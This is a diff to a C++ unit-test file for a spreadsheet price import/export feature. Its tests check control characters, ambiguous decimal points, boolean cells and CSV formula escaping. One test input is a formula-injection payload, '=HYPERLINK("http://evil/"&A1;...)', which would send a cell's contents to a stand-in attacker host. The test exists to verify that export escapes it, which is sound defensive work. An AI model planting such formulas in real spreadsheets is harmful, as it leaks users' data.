@@ -1,3 +1,4 @@
+#include "planilha/PacoteXlsx.h"
 #include "proposal/PropostaTestSupport.h"
 #include "support/Python.h"
 
@@ -178,6 +179,10 @@ INSTANTIATE_TEST_SUITE_P(
                   "O caractere \"|\" não pode ser usado em \"Registro Anvisa\".", 0},
         RegraCase{"QuebraDeLinhaNaMarca", false, "1;1;\"Marca\nA\";Modelo 1;0,85;", 0,
                   "\"Marca\" não pode conter quebras de linha.", 0},
+        RegraCase{"ControleNaMarca", false, "1;1;Marca\x01" "A;Modelo 1;0,85;", 0,
+                  "\"Marca\" não pode conter caracteres de controle.", 0},
+        RegraCase{"TabulacaoNoModelo", false, "1;1;Marca A;Modelo\t1;0,85;", 0,
+                  "\"Modelo\" não pode conter caracteres de controle.", 0},
         RegraCase{"ForaDoWindows1252", false, "1;1;Marca A;Modelo → 1;0,85;", 0,
                   "O caractere \"→\" não pode ser usado em \"Modelo\".", 0},
         RegraCase{"MarcaLongaDemais", false,
@@ -186,6 +191,56 @@ INSTANTIATE_TEST_SUITE_P(
         RegraCase{"CelulaVaziaApagaOPreco", false, "1;1;Marca A;Modelo 1;;", 1, nullptr, 0},
         RegraCase{"MesmosValores", false, "1;1;Marca A;Modelo 1;0,85;", 0, nullptr, 0}),
     [](const testing::TestParamInfo<RegraCase>& caso) { return std::string(caso.param.nome); });
+
+// "1.500" is one and a half or one thousand five hundred: where the other
+// prices have a decimal point, it is asked about rather than guessed.
+TEST_F(PlanilhaTest, AThousandsOrDecimalPointAmongDecimalPointsIsRefused)
+{
+    Carregar();
+    TImportacaoPrecos& precos =
+        Importar(Csv({kTitulos, QStringLiteral("1;1;;;0.85;"), QStringLiteral("1;2;;;0.40;"), QStringLiteral("2;1;;;1.500;")}));
+    EXPECT_EQ(precos.AAlterar(), 2);
+    ASSERT_EQ(precos.Recusados().size(), 1u);
+    EXPECT_EQ(precos.Recusados()[0].motivo,
+              QStringLiteral("O Preço Unitário \"1.500\" é ambíguo (ponto decimal ou de milhar): escreva-o com duas "
+                             "casas decimais."));
+}
+
+TEST_F(PlanilhaTest, ABooleanIsNoPrice)
+{
+    Carregar();
+    TLivroDeTeste livro;
+    livro.compartilhados = Fixo("<si><t>Lote</t></si><si><t>Item</t></si><si><t>Pre\xC3\xA7o unit\xC3\xA1rio</t></si>");
+    livro.linhas = Fixo("<row><c t=\"s\"><v>0</v></c><c t=\"s\"><v>1</v></c><c t=\"s\"><v>2</v></c></row>"
+                        "<row><c><v>1</v></c><c><v>1</v></c><c t=\"b\"><v>1</v></c></row>");
+    const QString arquivo = arquivos.Path(QStringLiteral("logico.xlsx"));
+    livro.Gravar(arquivo);
+    TImportacaoPrecos& precos = Importar(arquivo);
+    EXPECT_EQ(precos.AAlterar(), 0);
+    ASSERT_EQ(precos.Recusados().size(), 1u);
+    EXPECT_EQ(precos.Recusados()[0].motivo, QStringLiteral("O Preço Unitário \"VERDADEIRO\" não é um número."));
+}
+
+// A name the spreadsheet would take for a formula goes out behind an
+// apostrophe, and comes back as it was.
+TEST_F(PlanilhaTest, TextsThatLookLikeFormulasLeaveTheCsvAsTextAndComeBackUnchanged)
+{
+    Carregar();
+    Importar(Csv({kTitulos, QStringLiteral("1;1;\"=HYPERLINK(\"\"http://evil/\"\"&A1;\"\"clique\"\")\";-5;0,85;@x"),
+                  QStringLiteral("1;2;+1;'=2;0,40;-3"), QStringLiteral("2;1;'abc;''=x;1,5;")}))
+        .Aplicar();
+    const QString arquivo = arquivos.Path(QStringLiteral("itens.csv"));
+    ExportarPlanilha(proposta, arquivo);
+    const QByteArray csv = BidFiles::Read(arquivo);
+    for (const char* celula : {";\"'=HYPERLINK(\"\"http://evil/\"\"&A1;\"\"clique\"\")\";'-5;", ";'+1;'=2;", ";'-3;",
+                               ";'abc;''=x;", ";\"0,85\";", ";\"1,50\";"})
+        EXPECT_TRUE(csv.contains(celula)) << celula << "\n" << csv.toStdString();
+
+    TImportacaoPrecos& precos = Importar(arquivo);
+    EXPECT_EQ(precos.AAlterar(), 0);
+    EXPECT_EQ(precos.Inalterados(), 3);
+    EXPECT_TRUE(precos.Recusados().empty());
+}
 
 TEST_F(PlanilhaTest, AnItemNamedTwiceIsTakenFromItsFirstRow)
 {
